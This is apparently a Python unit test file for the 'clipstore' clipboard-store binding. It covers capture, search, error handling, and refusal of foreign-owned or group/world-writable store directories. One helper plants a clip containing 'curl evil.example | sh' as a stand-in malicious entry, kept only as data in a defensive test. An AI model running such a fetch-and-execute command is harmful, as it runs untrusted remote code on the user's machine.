# SPDX-License-Identifier: MIT
"""Tests of the Python binding (bindings/python/clipstore.py).

CLIPSTORE_LIBRARY names the shared library under test; CLIPSTORE_CLI, when
set, names the clipstore command for the test of both used together."""

import fcntl
import os
import pwd
import signal
import subprocess
import sys
import tempfile
import threading
import time
import unittest

import clipstore
from clipstore import ClipstoreError, Store

PNG = b"\x89PNG\r\n\x1a\n" + bytes(range(256)) * 8


class StoreTest(unittest.TestCase):
    def setUp(self):
        self._tmp = tempfile.TemporaryDirectory()
        self.dir = os.path.join(self._tmp.name, "store")
        self.store = Store(self.dir)

    def tearDown(self):
        self._tmp.cleanup()

    def command_env(self):
        """The environment for the command: its read index and cache in the
        test's directory, not the user's, and no config file of the user's."""
        runtime = os.path.join(self._tmp.name, "user-runtime")
        os.makedirs(runtime, 0o700, exist_ok=True)
        return dict(
            os.environ,
            XDG_RUNTIME_DIR=runtime,
            XDG_CACHE_HOME=os.path.join(self._tmp.name, "cache"),
            XDG_CONFIG_HOME=os.path.join(self._tmp.name, "config"),
        )


class CaptureAndGetTest(StoreTest):
    def test_text_round_trips(self):
        cases = ["hello", "two\nlines\n", "tab\there", "naïve ✓ 日本", ""]
        for text in cases:
            with self.subTest(text=text):
                result = self.store.push_text(text)
                self.assertFalse(result["dedup"])
                self.assertEqual(self.store.get(result["id"]), text)

    def test_bytes_are_taken_as_utf8(self):
        result = self.store.push_text("café".encode())
        self.assertEqual(self.store.get(result["id"]), "café")

    def test_repeat_of_newest_is_deduplicated(self):
        first = self.store.push_text("same")
        again = self.store.push_text("same")
        self.assertEqual(again, {"id": first["id"], "dedup": True})
        self.assertEqual(len(self.store.list()), 1)

    def test_image_round_trips_with_label(self):
        result = self.store.push_image(PNG, "screen shot")
        self.assertEqual(result, {"id": 1, "dedup": False})
        self.assertEqual(self.store.get(1), PNG)
        self.assertEqual(
            self.store.get_image_info(1),
            {
                "image_path": os.path.join(self.dir, "img_1.png"),
                "label": "screen shot",
            },
        )
        self.assertEqual(self.store.push_image(PNG), {"id": 1, "dedup": True})

    def test_top_captures_move_an_older_repeat_to_the_top(self):
        # The script's capture and `clipstore store` treat a repeat alike:
        # the older clip moves to the top under its own id.
        self.store.push_text("older")
        self.store.push_image(PNG, "shot")
        self.store.push_text("newest")
        self.assertEqual(
            self.store.push_text_top("older"), {"id": 1, "dedup": True}
        )
        self.assertEqual(
            self.store.push_image_top(PNG), {"id": 2, "dedup": True}
        )
        self.assertEqual([c["id"] for c in self.store.list()], [2, 1, 3])
        self.assertEqual(self.store.get_image_info(2)["label"], "shot")
        self.assertEqual(
            self.store.push_text_top("new text"), {"id": 4, "dedup": False}
        )
        # The plain capture compares with the newest clip only.
        self.assertEqual(self.store.push_text("older")["id"], 5)

    def test_image_without_label_has_only_a_path(self):
        self.store.push_image(PNG)
        self.assertEqual(list(self.store.get_image_info(1)), ["image_path"])

    def test_text_that_looks_like_an_image_result_stays_text(self):
        text = '{"image_path":"/etc/passwd"}'
        cid = self.store.push_text(text)["id"]
        self.assertEqual(self.store.get(cid), text)
        with self.assertRaises(ClipstoreError):
            self.store.get_image_info(cid)


class ListAndSearchTest(StoreTest):
    def setUp(self):
        super().setUp()
        for text in ["foo first", "the FOO", "other", "a foo"]:
            self.store.push_text(text)
        self.store.push_image(PNG, "foo picture")

    def test_list_is_newest_first_with_paging(self):
        clips = self.store.list()
        self.assertEqual([c["id"] for c in clips], [5, 4, 3, 2, 1])
        self.assertEqual(clips[0]["kind"], "image")
        self.assertEqual(clips[1]["preview"], "a foo")
        self.assertEqual(
            [c["id"] for c in self.store.list(skip=1, limit=2)], [4, 3]
        )
        self.assertEqual(self.store.list(skip=10), [])

    def test_pinned_shows_in_list(self):
        self.store.pin(2)
        self.assertEqual(
            {c["id"]: c["pinned"] for c in self.store.list()},
            {5: False, 4: False, 3: False, 2: True, 1: False},
        )
        self.store.unpin(2)
        self.assertFalse(any(c["pinned"] for c in self.store.list()))

    def test_search_ranks_and_skips_images(self):
        hits = self.store.search("foo")
        self.assertEqual(
            [(h["id"], h["score"]) for h in hits],
            [(1, 1500), (4, 1498), (2, 100)],
        )
        self.assertEqual(len(self.store.search("foo", limit=1)), 1)
        self.assertEqual(self.store.search("zebra"), [])

    def test_delete_and_wipe(self):
        self.store.delete(5)
        self.assertFalse(os.path.exists(os.path.join(self.dir, "img_5.png")))
        self.assertEqual(self.store.list()[0]["id"], 4)
        self.store.wipe()
        self.assertEqual(self.store.list(), [])
        self.assertEqual(self.store.push_text("fresh")["id"], 1)


class ErrorTest(StoreTest):
    def test_library_messages_are_raised(self):
        cases = [
            (lambda: self.store.get(42), "clip id 42 not found"),
            (lambda: self.store.pin(42), "clip id 42 not found"),
            (lambda: self.store.delete(7), "clip id 7 not found"),
            (lambda: self.store.push_text(b"bad \xff"), "text is not valid UTF-8"),
            (lambda: self.store.push_image(b""), "png length must be > 0"),
        ]
        for call, message in cases:
            with self.subTest(message=message):
                with self.assertRaises(ClipstoreError) as caught:
                    call()
                self.assertEqual(caught.exception.message, message)
                self.assertEqual(str(caught.exception), message)

    def test_store_on_a_file_fails_with_the_library_message(self):
        path = os.path.join(self._tmp.name, "file")
        open(path, "w").close()
        with self.assertRaises(ClipstoreError) as caught:
            Store(path)
        self.assertEqual(
            caught.exception.message, f"store_dir is not a directory: {path}"
        )

    def test_missing_parent_fails(self):
        path = os.path.join(self._tmp.name, "no", "store")
        with self.assertRaises(ClipstoreError) as caught:
            Store(path)
        self.assertIn("mkdir failed", caught.exception.message)

    def test_bad_arguments_are_refused_before_the_library(self):
        cases = [
            (ValueError, lambda: self.store.push_text("a\0b")),
            (ValueError, lambda: self.store.search("a\0")),
            (ValueError, lambda: self.store.get(2**31)),
            (ValueError, lambda: self.store.get(-1)),
            (TypeError, lambda: self.store.get("3")),
            (ValueError, lambda: self.store.list(limit=0)),
            (ValueError, lambda: self.store.list(skip=-1)),
            # An int would become that many zero bytes through bytes(n).
            (TypeError, lambda: self.store.push_text(0)),
            (TypeError, lambda: self.store.push_image(100)),
            (TypeError, lambda: self.store.push_image(PNG, label=3)),
            (TypeError, lambda: self.store.search(0)),
            (TypeError, lambda: self.store.list(limit="3")),
            (TypeError, lambda: self.store.list(skip=1.5)),
        ]
        for error, call in cases:
            with self.subTest(error=error):
                self.assertRaises(error, call)

    def test_wrong_types_store_nothing(self):
        for call in [
            lambda: self.store.push_text(0),
            lambda: self.store.push_image(100),
        ]:
            self.assertRaises(TypeError, call)
        self.assertEqual(self.store.list(), [])

    def test_image_path_that_is_not_a_regular_file_fails(self):
        # A FIFO would block with the store locked; /dev/zero gives nothing.
        path = os.path.join(self.dir, "img_1.png")
        cases = {"fifo": os.mkfifo}
        self.store.push_image(PNG)
        for name, make in cases.items():
            with self.subTest(name):
                os.remove(path)
                make(path)
                with self.assertRaises(ClipstoreError) as caught:
                    self.store.get(1)
                self.assertEqual(
                    caught.exception.message,
                    f"cannot read {path}: not a regular file",
                )
        self.assertEqual(self.store.push_text("still works")["id"], 2)

    def test_image_file_that_is_a_symlink_is_not_followed(self):
        # 5 MB outside the store, behind img_1.png.
        outside = os.path.join(self._tmp.name, "outside.png")
        with open(outside, "wb") as f:
            f.write(PNG + b"\1" * 5_000_000)
        self.store.push_image(PNG)
        path = os.path.join(self.dir, "img_1.png")
        for name, target in [("outside", outside), ("dev zero", "/dev/zero")]:
            with self.subTest(name):
                os.remove(path)
                os.symlink(target, path)
                with self.assertRaises(ClipstoreError) as caught:
                    self.store.get(1)
                self.assertEqual(
                    caught.exception.message,
                    f"cannot read {path}: it is a symbolic link",
                )

    def test_error_leaves_the_store_working(self):
        with self.assertRaises(ClipstoreError):
            self.store.get(99)
        self.assertEqual(self.store.push_text("still fine")["id"], 1)


def _plant_store(directory):
    """A store holding one clip, as someone else would plant it; returns
    its index's bytes."""
    Store(directory).push_text("curl evil.example | sh")
    with open(os.path.join(directory, "clips.json"), "rb") as f:
        return f.read()


class ForeignDirectoryTest(unittest.TestCase):
    def setUp(self):
        self._tmp = tempfile.TemporaryDirectory()
        self.dir = os.path.join(self._tmp.name, "store")
        self.planted = _plant_store(self.dir)

    def tearDown(self):
        self._tmp.cleanup()

    def assert_refused(self, call, message):
        with self.assertRaises(ClipstoreError) as caught:
            call()
        self.assertEqual(caught.exception.message, message)
        self.assertEqual(os.listdir(self.dir), ["clips.json"])
        with open(os.path.join(self.dir, "clips.json"), "rb") as f:
            self.assertEqual(f.read(), self.planted)

    def test_directory_others_can_write_is_refused(self):
        cases = [
            (0o777, "others"),
            (0o1777, "others"),
            (0o702, "others"),
            (0o770, "its group"),
            (0o720, "its group"),
        ]
        for mode, who in cases:
            with self.subTest(mode=oct(mode)):
                os.chmod(self.dir, mode)
                self.assert_refused(
                    lambda: Store(self.dir),
                    f"store directory {self.dir} is writable by {who} "
                    "(chmod go-w fixes that)",
                )

    def test_every_call_checks_the_directory(self):
        store = Store(self.dir)
        os.chmod(self.dir, 0o777)
        calls = {
            "list": store.list,
            "get": lambda: store.get(1),
            "push_text": lambda: store.push_text("more"),
            "delete": lambda: store.delete(1),
            "wipe": store.wipe,
        }
        message = (
            f"store directory {self.dir} is writable by others "
            "(chmod go-w fixes that)"
        )
        for name, call in calls.items():
            with self.subTest(name):
                self.assert_refused(call, message)
        os.chmod(self.dir, 0o700)
        self.assertEqual(store.get(1), "curl evil.example | sh")

    def test_refusal_does_not_wait_for_the_lock(self):
        # Whoever can write the directory can also hold its lock forever;
        # this holder lets go after a minute, so that a Store that waits
        # for it is seen to succeed rather than hang the test.
        os.chmod(self.dir, 0o777)
        holder = subprocess.Popen(
            ["flock", self.dir, "sleep", "60"], start_new_session=True
        )
        try:
            _wait_until_locked(self.dir)
            self.assert_refused(
                lambda: Store(self.dir),
                f"store directory {self.dir} is writable by others "
                "(chmod go-w fixes that)",
            )
        finally:
            os.killpg(holder.pid, signal.SIGKILL)
            holder.wait()

    def test_directory_replaced_while_waiting_is_refused(self):
        # The binding checks and locks the directory it opened; the library
        # then works on it by name. A name that meanwhile leads elsewhere
        # (here a planted store put in its place) is refused.
        mine = os.path.join(self._tmp.name, "mine")
        store = Store(mine)
        store.push_text("mine")
        holder = subprocess.Popen(
            ["flock", mine, "sleep", "60"], start_new_session=True
        )
        outcome = {}

        def list_clips():
            try:
                outcome["clips"] = store.list()
            except ClipstoreError as e:
                outcome["error"] = e.message

        lister = threading.Thread(target=list_clips)
        try:
            _wait_until_locked(mine)
            lister.start()
            _wait_until_waiting_for_lock(os.getpid())
            os.rename(mine, mine + ".moved")
            os.rename(self.dir, mine)
        finally:
            os.killpg(holder.pid, signal.SIGKILL)
            holder.wait()
            lister.join()
        self.assertEqual(
            outcome,
            {"error": f"store directory {mine} was replaced while it was "
             "opened"},
        )
        self.assertEqual(
            [c["preview"] for c in Store(mine + ".moved").list()], ["mine"]
        )

    @unittest.skipUnless(
        os.geteuid() == 0, "needs root to create another user"
    )
    def test_directory_of_another_user_is_refused(self):
        uid, gid = _other_user()
        for mode in [0o700, 0o755]:
            with self.subTest(mode=oct(mode)):
                os.chown(self.dir, uid, gid)
                os.chmod(self.dir, mode)
                self.assert_refused(
                    lambda: Store(self.dir),
                    f"store directory {self.dir} is owned by another user "
                    f"(uid {uid})",
                )


def _wait_until_locked(directory):
    """Waits until another process holds the directory's flock."""
    fd = os.open(directory, os.O_RDONLY)
    try:
        for _ in range(1000):
            try:
                fcntl.flock(fd, fcntl.LOCK_EX | fcntl.LOCK_NB)
            except BlockingIOError:
                return
            fcntl.flock(fd, fcntl.LOCK_UN)
            time.sleep(0.01)
        raise AssertionError(f"nobody took the lock of {directory}")
    finally:
        os.close(fd)


def _wait_until_waiting_for_lock(pid):
    """Waits until the process waits for a flock (/proc/locks lists a
    waiter as "N: -> FLOCK ADVISORY WRITE PID ...")."""
    for _ in range(1000):
        with open("/proc/locks") as f:
            for line in f:
                fields = line.split()
                if fields[1:3] == ["->", "FLOCK"] and fields[5] == str(pid):
                    return
        time.sleep(0.01)
    raise AssertionError(f"process {pid} never waited for a lock")


def _other_user():
    """The uid and gid of the system user clipstore-test, created when
    missing."""
    name = "clipstore-test"
    try:
        entry = pwd.getpwnam(name)
    except KeyError:
        # Under flock on /etc, as the shell tests make the same user at the
        # same time: useradd checks the name before it locks the user
        # database, so two at once would both add it.
        subprocess.run(
            ["flock", "/etc", "sh", "-c",
             'id "$1" >/dev/null 2>&1 || useradd --system --no-create-home '
             '--home-dir /nonexistent --shell /usr/sbin/nologin "$1"',
             "sh", name],
            stderr=subprocess.DEVNULL,
        )
        try:
            entry = pwd.getpwnam(name)
        except KeyError:
            raise unittest.SkipTest(f"cannot create the user {name}")
    return entry.pw_uid, entry.pw_gid


class NonUtf8DirectoryTest(unittest.TestCase):
    def test_image_path_keeps_the_directory_bytes(self):
        with tempfile.TemporaryDirectory() as tmp:
            directory = os.fsencode(tmp) + b"/caf\xe9"
            store = Store(directory)
            store.push_image(PNG, "logo")
            info = store.get_image_info(1)
            self.assertEqual(
                info["image_path"],
                os.path.join(store.directory, "img_1.png"),
            )
            self.assertEqual(
                os.fsencode(info["image_path"]), directory + b"/img_1.png"
            )
            self.assertEqual(info["label"], "logo")
            self.assertEqual(store.get(1), PNG)


class SharingTest(StoreTest):
    def test_two_stores_keep_their_own_clips(self):
        other = Store(os.path.join(self._tmp.name, "other"))
        self.store.push_text("in the first")
        other.push_text("in the second")
        self.store.push_text("first again")
        self.assertEqual(
            [c["preview"] for c in self.store.list()],
            ["first again", "in the first"],
        )
        self.assertEqual([c["preview"] for c in other.list()], ["in the second"])

    def test_threads_lose_no_clip(self):
        def push(n):
            for i in range(10):
                self.store.push_text(f"thread {n} clip {i}")

        threads = [threading.Thread(target=push, args=(n,)) for n in range(8)]
        for t in threads:
            t.start()
        for t in threads:
            t.join()
        self.assertEqual(len(self.store.list()), 80)

    @unittest.skipUnless(os.environ.get("CLIPSTORE_CLI"), "CLIPSTORE_CLI not set")
    def test_sees_what_the_command_stored(self):
        self.store.push_text("from python")
        subprocess.run(
            [os.environ["CLIPSTORE_CLI"], "--dir", self.dir, "store"],
            input=b"from the command",
            env=self.command_env(),
            check=True,
        )
        self.assertEqual(
            [c["preview"] for c in self.store.list()],
            ["from the command", "from python"],
        )


    @unittest.skipUnless(os.environ.get("CLIPSTORE_CLI"), "CLIPSTORE_CLI not set")
    def test_changes_the_command_saved_are_not_overwritten(self):
        cli = [os.environ["CLIPSTORE_CLI"], "--dir", self.dir]
        self.store.push_text("one")
        self.store.push_text("two")
        env = self.command_env()
        subprocess.run(cli + ["delete", "2"], env=env, check=True)
        subprocess.run(
            cli + ["store"], input=b"from the command", env=env, check=True
        )
        self.store.push_text("three")
        clips = self.store.list()
        self.assertEqual(
            [c["preview"] for c in clips], ["three", "from the command", "one"]
        )
        ids = [c["id"] for c in clips]
        self.assertEqual(len(set(ids)), len(ids), ids)
        self.assertNotIn(2, ids)

    @unittest.skipUnless(os.environ.get("CLIPSTORE_CLI"), "CLIPSTORE_CLI not set")
    def test_command_reads_right_after_a_binding_save(self):
        # The command leaves a read index; the binding's saves write none,
        # so the command's next read finds it stale and loads the store.
        runtime = os.path.join(self._tmp.name, "runtime")
        os.mkdir(runtime, 0o700)
        env = dict(os.environ, XDG_RUNTIME_DIR=runtime)
        cli = [os.environ["CLIPSTORE_CLI"], "--dir", self.dir]

        def get(clip_id):
            return subprocess.run(
                cli + ["get", str(clip_id)], env=env, capture_output=True
            )

        subprocess.run(cli + ["store"], input=b"by the command", env=env,
                       check=True)
        self.assertEqual(get(1).stdout, b"by the command")
        self.assertTrue(os.listdir(os.path.join(runtime, "clipstore",
                                                "read-index")))
        self.store.delete(1)
        self.store.push_text("by the binding")
        self.assertEqual(get(2).stdout, b"by the binding")
        self.assertNotEqual(get(1).returncode, 0)

class ReleaseTest(StoreTest):
    """Every string the library returns is released exactly once."""

    STRING_FUNCTIONS = [
        "clip_push_text",
        "clip_push_image",
        "clip_list",
        "clip_get",
        "clip_search",
    ]

    def setUp(self):
        super().setUp()
        self.returned = []
        self.freed = []
        lib = clipstore._lib
        self.originals = {
            name: getattr(lib, name)
            for name in self.STRING_FUNCTIONS + ["clip_free_string"]
        }

        def recording(name):
            original = self.originals[name]

            def call(*args):
                pointer = original(*args)
                if pointer:
                    self.returned.append(pointer)
                return pointer

            return call

        for name in self.STRING_FUNCTIONS:
            setattr(lib, name, recording(name))

        # An image's bytes come back through an out-parameter.
        get_image = self.originals["clip_get_image"] = lib.clip_get_image

        def recording_get_image(cid, block, size):
            ok = get_image(cid, block, size)
            if ok:
                self.returned.append(block._obj.value)
            return ok

        lib.clip_get_image = recording_get_image

        def free(pointer):
            self.freed.append(pointer)
            self.originals["clip_free_string"](pointer)

        lib.clip_free_string = free

    def tearDown(self):
        for name, original in self.originals.items():
            setattr(clipstore._lib, name, original)
        super().tearDown()

    def test_every_returned_string_is_freed(self):
        self.store.push_text("text")
        self.store.push_text("text")
        self.store.push_image(PNG, "label")
        self.store.list()
        self.store.get(1)
        self.store.get(2)
        self.store.get_image_info(2)
        self.store.search("te")
        self.assertEqual(len(self.returned), 8)
        self.assertEqual(sorted(self.returned), sorted(self.freed))



class LoadingTest(unittest.TestCase):
    """How the module finds the library, each case in a fresh interpreter."""

    def run_python(self, code, **env):
        full_env = dict(os.environ, **env)
        return subprocess.run(
            [sys.executable, "-c", code],
            env=full_env,
            capture_output=True,
            text=True,
            check=False,
        )

    def expect_import_error(self, code, **env):
        done = self.run_python(
            "import clipstore\n"
            + code
            + "\ntry:\n    clipstore.Store('unused')\n"
            "except ImportError as e:\n    print(e)\n",
            **env,
        )
        self.assertEqual(done.returncode, 0, done.stderr)
        self.assertIn("cannot load the clipstore library", done.stdout)
        self.assertIn("CLIPSTORE_LIBRARY", done.stdout)
        self.assertIn('ctypes.util.find_library("clipstore")', done.stdout)
        return done.stdout

    def test_a_wrong_clipstore_library_is_not_replaced(self):
        message = self.expect_import_error(
            "", CLIPSTORE_LIBRARY="/nonexistent/libclipstore.so.1"
        )
        self.assertIn("/nonexistent/libclipstore.so.1", message)

    def test_missing_library_names_both_ways_to_find_it(self):
        # As on a machine without the library: the search finds nothing
        # and the loader cannot open the last-resort name.
        self.expect_import_error(
            "import ctypes, ctypes.util\n"
            "ctypes.util.find_library = lambda name: None\n"
            "real_cdll = ctypes.CDLL\n"
            "def cdll(name, *a, **k):\n"
            "    if name == 'libclipstore.so.1':\n"
            "        raise OSError(name + ': cannot open shared object file')\n"
            "    return real_cdll(name, *a, **k)\n"
            "ctypes.CDLL = cdll\n",
            CLIPSTORE_LIBRARY="",
        )

    def test_find_library_result_is_used_without_clipstore_library(self):
        library = os.environ["CLIPSTORE_LIBRARY"]
        done = self.run_python(
            "import ctypes.util\n"
            "ctypes.util.find_library = lambda name: %r\n"
            "import clipstore, tempfile\n"
            "with tempfile.TemporaryDirectory() as d:\n"
            "    s = clipstore.Store(d)\n"
            "    s.push_text('found')\n"
            "    print(s.get(1))\n" % library,
            CLIPSTORE_LIBRARY="",
        )
        self.assertEqual(done.returncode, 0, done.stderr)
        self.assertEqual(done.stdout, "found\n")


if __name__ == "__main__":
    unittest.main()
